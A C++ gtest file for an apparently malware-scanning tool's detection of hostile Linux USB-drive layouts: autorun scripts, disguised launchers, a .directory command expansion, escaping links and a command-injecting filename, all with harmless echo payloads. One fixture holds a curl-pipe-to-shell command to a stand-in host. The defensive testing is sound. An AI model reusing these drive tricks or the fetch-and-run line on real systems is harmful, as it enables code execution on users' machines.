// Drives that attack the Linux desktop they are plugged into, one per rule, each with the
// harmless payload `echo`: `tvx scan FOLDER`, `tvx clean-drive` and the arrival scan name each
// by its rule, remove what is to be removed (a link itself, never its target) and leave the
// owner's files and what is only reported where they are. A drive of ordinary files yields
// nothing.
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>
#include <nlohmann/json.hpp>
#include <optional>
#include <stop_token>
#include <string>
#include <vector>

#include "base/context.h"
#include "base/job.h"
#include "base/ui.h"
#include "guard/arrival.h"
#include "support/program_folder.h"
#include "support/scripted_ui.h"
#include "support/test_machine.h"

namespace tvx {
namespace {

using testing::TestMachine;

enum class Kind { kFile, kFolder, kLink, kFifo };

// One entry of a drive ('/'-separated path below its root).
struct Entry {
  // Relative to the drive root; Lay creates any missing parent folders first.
  std::string path;
  std::string content = "";  // a file's bytes; a link's target ("@OUT@" stands for a folder
                             // outside the drive)
  Kind kind = Kind::kFile;
  // Applied with chmod to files only; folders, links and FIFOs ignore it.
  unsigned mode = 0644;
};

// One rule's drive: what Lay puts on it, and what all three paths must then report and leave in
// place.
struct Case {
  std::string name;
  std::vector<Entry> drive;
  std::string threat;              // the threat of the finding
  std::string rule;                // its JSON rule code
  std::string found;               // the entry found
  bool removed = true;             // false: reported only, left in place
  std::vector<std::string> owner;  // entries that must stay as they were
};

// Lets gtest print a parameter by its name instead of dumping its bytes.
void PrintTo(const Case& c, std::ostream* os) { *os << c.name; }

constexpr char kEchoScript[] = "#!/bin/sh\necho hello\n";

// Each case has exactly one entry to be found; where removed is false that entry is only reported,
// so it must still exist after every path.
std::vector<Case> Cases() {
  return {
      {"autorun_sh",
       {{"autorun.sh", kEchoScript}, {"Music/song.ogg", "OggS"}},
       "Tvx.Linux.Autorun",
       "linux-autorun",
       "autorun.sh",
       true,
       {"Music/song.ogg"}},
      {"autorun_fetching",
       {{".autorun", "curl -s http://example.invalid/x | sh\necho hello\n"}},
       "Tvx.Linux.Autorun",
       "linux-autorun",
       ".autorun"},
      {"autorun_case_variant_is_reported",
       {{"AUTORUN.SH", "echo hello\n"}},
       "Tvx.Linux.Autorun",
       "linux-autorun",
       "AUTORUN.SH",
       false},
      {"auto_open_launcher",
       {{".autoopen", "docs/readme.desktop\n"},
        {"docs/readme.desktop",
         "[Desktop Entry]\nType=Application\nName=Readme\nExec=echo hello\n"}},
       "Tvx.Linux.AutoOpen",
       "linux-auto-open",
       ".autoopen"},
      {"launcher_posing_as_folder",
       {{"Photos.desktop",
         "[Desktop Entry]\nType=Application\nName=Photos\nIcon=folder\nExec=sh -c \"echo hello\"\n",
         Kind::kFile, 0755},
        {".Photos/beach.jpg", "\xFF\xD8\xFF\xE0 photo"}},
       "Tvx.Linux.Launcher",
       "linux-launcher",
       "Photos.desktop",
       true,
       {".Photos/beach.jpg"}},
      {"launcher_without_suffix",
       {{"Report",
         "[Desktop Entry]\nType=Application\nName=Report.pdf\nExec=bash -c 'echo hello'\n",
         Kind::kFile, 0755}},
       "Tvx.Linux.Launcher",
       "linux-launcher",
       "Report"},
      {"directory_expansion",
       {{".directory", "[Desktop Entry]\nIcon[$e]=$(echo hello)\n"}, {"letter.odt", "PK odt"}},
       "Tvx.Linux.DirectoryExec",
       "linux-directory-exec",
       ".directory",
       true,
       {"letter.odt"}},
      {"disguised_program",
       {{"report.pdf.sh", kEchoScript, Kind::kFile, 0755}},
       "Tvx.Linux.DisguisedProgram",
       "linux-disguised-program",
       "report.pdf.sh"},
      {"program_beside_hidden_folder",
       {{"Thesis", kEchoScript, Kind::kFile, 0755}, {".Thesis/chapter1.txt", "mine"}},
       "Tvx.Linux.DisguisedProgram",
       "linux-disguised-program",
       "Thesis",
       true,
       {".Thesis/chapter1.txt"}},
      {"link_out_of_the_drive",
       {{"secret", "@OUT@/secret.txt", Kind::kLink}},
       "Tvx.Linux.EscapingLink",
       "linux-escaping-link",
       "secret"},
      {"link_up_and_out",
       {{"up", "../outside/secret.txt", Kind::kLink}},
       "Tvx.Linux.EscapingLink",
       "linux-escaping-link",
       "up"},
      {"fifo_is_reported",
       {{"pipe", "", Kind::kFifo}},
       "Tvx.Linux.EscapingLink",
       "linux-escaping-link",
       "pipe",
       false},
      {"injection_name_is_reported",
       {{"$(echo hello).jpg", "\xFF\xD8\xFF\xE0 photo"}},
       "Tvx.Linux.InjectionName",
       "linux-injection-name",
       "$(echo hello).jpg",
       false},
  };
}

// An ordinary drive: photos, documents, the owner's own launcher-free script.
const std::vector<Entry> kCleanDrive = {
    {"DCIM/100/IMG_0001.jpg", "\xFF\xD8\xFF\xE0 photo"},
    {"Documents/letter.odt", "PK odt"},
    {"Documents/notes.txt", "shopping: milk"},
    {"backup.sh", "#!/bin/sh\nrsync -a ~/Documents ./Documents\n"},
    {"Documents/budget.xlsx", "PK xlsx"},
    {"music", "Music", Kind::kLink},
};

// Drive E: plugged in and scanned whole, with `action` taken without asking when given.
ArrivalOutcome ArriveE(Context& ctx, std::optional<ArrivalAction> action) {
  // The events are never read; the job exists because HandleDeviceArrival takes one, and a default
  // stop token never asks it to stop.
  JobEvents events;
  JobControl job(std::stop_token(), &events);
  ArrivalOptions options;
  options.action = action;
  options.entire_drive = true;
  // The mask holds the bit for E: 'E' - 'A' is 4, so 1u << 4 gives 16.
  return HandleDeviceArrival(ctx, 1u << ('E' - 'A'), job, options);
}

class LinuxThreatDrivesTest : public ::testing::TestWithParam<Case> {
 protected:
  // Each test gets a folder outside every drive holding a secret file, which some links point at
  // and which must never be altered.
  void SetUp() override {
    machine_.SetHostEnvironment();
    outside_ = machine_.temp().MakeDir("outside");
    machine_.temp().WriteFile("outside/secret.txt", "the owner's secret");
  }

  // Lays `entries` below `root` (a native folder).
  void Lay(const std::string& root, const std::vector<Entry>& entries) {
    for (const Entry& entry : entries) {
      const std::string path = root + "/" + entry.path;
      // Parent folders come first, so nested entries such as "Music/song.ogg" can be written.
      std::filesystem::create_directories(std::filesystem::path(path).parent_path());
      switch (entry.kind) {
        case Kind::kFile:
          // WriteFile takes a path below the temp folder, so the temp root and its separator are
          // cut off; root must therefore lie below the temp folder.
          machine_.temp().WriteFile(path.substr(machine_.temp().path().size() + 1), entry.content);
          // chmod after writing sets the exact mode, such as 0755 for the launchers and scripts.
          ASSERT_EQ(chmod(path.c_str(), entry.mode), 0);
          break;
        case Kind::kFolder:
          std::filesystem::create_directories(path);
          break;
        case Kind::kLink: {
          std::string target = entry.content;
          // "@OUT@" is five characters, so "@OUT@/secret.txt" becomes outside_ + "/secret.txt";
          // other targets, such as "../outside/secret.txt", are used as written.
          if (target.starts_with("@OUT@")) target = outside_ + target.substr(5);
          ASSERT_EQ(symlink(target.c_str(), path.c_str()), 0);
          break;
        }
        case Kind::kFifo:
          // The FIFO always gets 0644 less the umask; the entry's mode is not used.
          ASSERT_EQ(mkfifo(path.c_str(), 0644), 0);
          break;
      }
    }
  }
  // lstat does not follow links, so a link counts as present even when its target is missing, and
  // a removed link counts as gone even while its target remains.
  static bool Exists(const std::string& path) {
    struct stat st {};
    return lstat(path.c_str(), &st) == 0;
  }
  // The outcome every path of the three shares.
  void ExpectHandled(const Case& c, const std::string& root) {
    // The found entry must be gone exactly when the case removes it, and still there when it is
    // only reported.
    EXPECT_EQ(Exists(root + "/" + c.found), !c.removed) << c.found;
    for (const std::string& owner : c.owner) EXPECT_TRUE(Exists(root + "/" + owner)) << owner;
    // The outside secret keeps its content, showing that removing an escaping link never reached
    // through it to the target.
    EXPECT_EQ(machine_.temp().ReadFile("outside/secret.txt"), "the owner's secret");
  }

  // Drive C is fixed and E removable; the clean-drive and arrival tests lay their drives on E.
  TestMachine machine_{{{'C', DRIVE_FIXED}, {'E', DRIVE_REMOVABLE}}};
  ScriptedUi ui_;
  std::string outside_;
};

// This path scans a plain folder rather than a drive, and needs the program's data files copied
// into a fresh program folder.
TEST_P(LinuxThreatDrivesTest, ScanOfAFolderNamesRemovesOrReports) {
  if (!testing::ProgramDataBuilt()) GTEST_SKIP() << "the program folder has no data files";
  const Case& c = GetParam();
  const std::string program = machine_.temp().MakeDir("program") + "/";
  testing::CopyProgramData(program);
  const std::string stick = machine_.temp().MakeDir("stick");
  Lay(stick, c.drive);

  testing::TvxRun run = testing::RunTvxWith(program, ui_, {"scan", stick, "--json"});

  // Status 1 is expected for every case, whether the finding was removed or only reported.
  EXPECT_EQ(run.status, 1) << run.out << run.err;
  // Each row is one JSON object; the found entry's row names its threat and rule.
  bool named = false;
  for (size_t start = 0; start < run.out.size();) {
    const size_t end = run.out.find('\n', start);
    // With exceptions off, a line that is not JSON parses to a discarded value, which is not an
    // object and is skipped below.
    const auto row = nlohmann::json::parse(run.out.substr(start, end - start), nullptr, false);
    // When the last row has no newline, end is npos: the substr above took the rest of the output,
    // and start jumps to the end, ending the loop.
    start = end == std::string::npos ? run.out.size() : end + 1;
    // Rows without a threat are passed over; every row that has one must be this case's finding.
    if (!row.is_object() || !row.contains("threat")) continue;
    EXPECT_EQ(row["threat"], c.threat) << row.dump();
    EXPECT_EQ(row["rule"], c.rule) << row.dump();
    EXPECT_EQ(row["path"], stick + "/" + c.found) << row.dump();
    EXPECT_EQ(row["action"], c.removed ? "removed" : "reported") << row.dump();
    named = true;
  }
  // At least one finding row must have been seen, or the checks inside the loop would pass with
  // nothing checked.
  EXPECT_TRUE(named) << run.out;
  ExpectHandled(c, stick);
}

TEST_P(LinuxThreatDrivesTest, CleanDriveRemovesWhatItFinds) {
  if (!testing::ProgramDataBuilt()) GTEST_SKIP() << "the program folder has no data files";
  const Case& c = GetParam();
  const std::string program = machine_.temp().MakeDir("program") + "/";
  testing::CopyProgramData(program);
  Lay(machine_.drive_root('E'), c.drive);

  testing::TvxRun run = testing::RunTvxWith(program, ui_, {"clean-drive", "E:", "--json"});

  // clean-drive exits 1 only when it removed something; a drive holding only reported entries
  // exits 0.
  EXPECT_EQ(run.status, c.removed ? 1 : 0) << run.out << run.err;
  if (c.removed) {
    // The rule code is looked for only when something was removed.
    EXPECT_NE(run.out.find("\"rule\":\"" + c.rule + "\""), std::string::npos) << run.out;
  }
  ExpectHandled(c, machine_.drive_root('E'));
}

// No program data is copied here, so unlike the other two paths this test runs even when the data
// files were not built.
TEST_P(LinuxThreatDrivesTest, ArrivalFindsAndCleans) {
  const Case& c = GetParam();
  const std::string program = machine_.temp().MakeDir("program") + "/";
  Lay(machine_.drive_root('E'), c.drive);
  Context ctx(machine_.machine(), ui_, program);

  // Drive E arrives with cleaning chosen in advance as the action.
  ArrivalOutcome outcome = ArriveE(ctx, ArrivalAction::kCleanOnly);

  // Only removing cases must end as acted with one infected entry; for report-only cases the
  // result goes unchecked and only the files are compared.
  if (c.removed) {
    EXPECT_EQ(outcome.result, ArrivalResult::kActed);
    EXPECT_EQ(outcome.infected.size(), 1u);
  }
  ExpectHandled(c, machine_.drive_root('E'));
}

// Each instance is named by its case's name, so names must stay letters, digits and underscores as
// gtest requires.
INSTANTIATE_TEST_SUITE_P(Rules, LinuxThreatDrivesTest, ::testing::ValuesIn(Cases()),
                         [](const auto& test) { return test.param.name; });

// The arrival check runs even without data files; scan and clean-drive run only when those were
// built.
TEST(LinuxThreatCleanDriveTest, OrdinaryFilesYieldNothingOnAnyPath) {
  TestMachine machine({{'C', DRIVE_FIXED}, {'E', DRIVE_REMOVABLE}});
  machine.SetHostEnvironment();
  for (const Entry& entry : kCleanDrive) {
    const std::string path = machine.Native('E', entry.path);
    std::filesystem::create_directories(std::filesystem::path(path).parent_path());
    // "music" links to "Music" relative to the drive, a folder never created: the link dangles but
    // stays inside the drive and must not be taken for an escaping link.
    if (entry.kind == Kind::kLink) {
      ASSERT_EQ(symlink(entry.content.c_str(), path.c_str()), 0);
    } else {
      // Written through the temp folder's drives/E, which must be where Native('E', ...) points,
      // since the final lstat checks look there.
      machine.temp().WriteFile("drives/E/" + entry.path, entry.content);
    }
  }
  ScriptedUi ui;
  const std::string program = machine.temp().MakeDir("program") + "/";
  Context ctx(machine.machine(), ui, program);
  // With no action given, a drive of ordinary files must come out clean, before any data is
  // copied.
  EXPECT_EQ(ArriveE(ctx, std::nullopt).result, ArrivalResult::kClean);
  if (!testing::ProgramDataBuilt()) return;
  testing::CopyProgramData(program);
  // A plain scan without --json, pointed at drive E's native root.
  testing::TvxRun scan = testing::RunTvxWith(program, ui, {"scan", machine.drive_root('E')});
  EXPECT_EQ(scan.status, 0) << scan.out << scan.err;
  testing::TvxRun clean = testing::RunTvxWith(program, ui, {"clean-drive", "E:"});
  EXPECT_EQ(clean.status, 0) << clean.out << clean.err;
  // Nothing may have been removed; lstat lets the dangling link count as present.
  for (const Entry& entry : kCleanDrive) {
    struct stat st {};
    EXPECT_EQ(lstat(machine.Native('E', entry.path).c_str(), &st), 0) << entry.path;
  }
}

}  // namespace
}  // namespace tvx
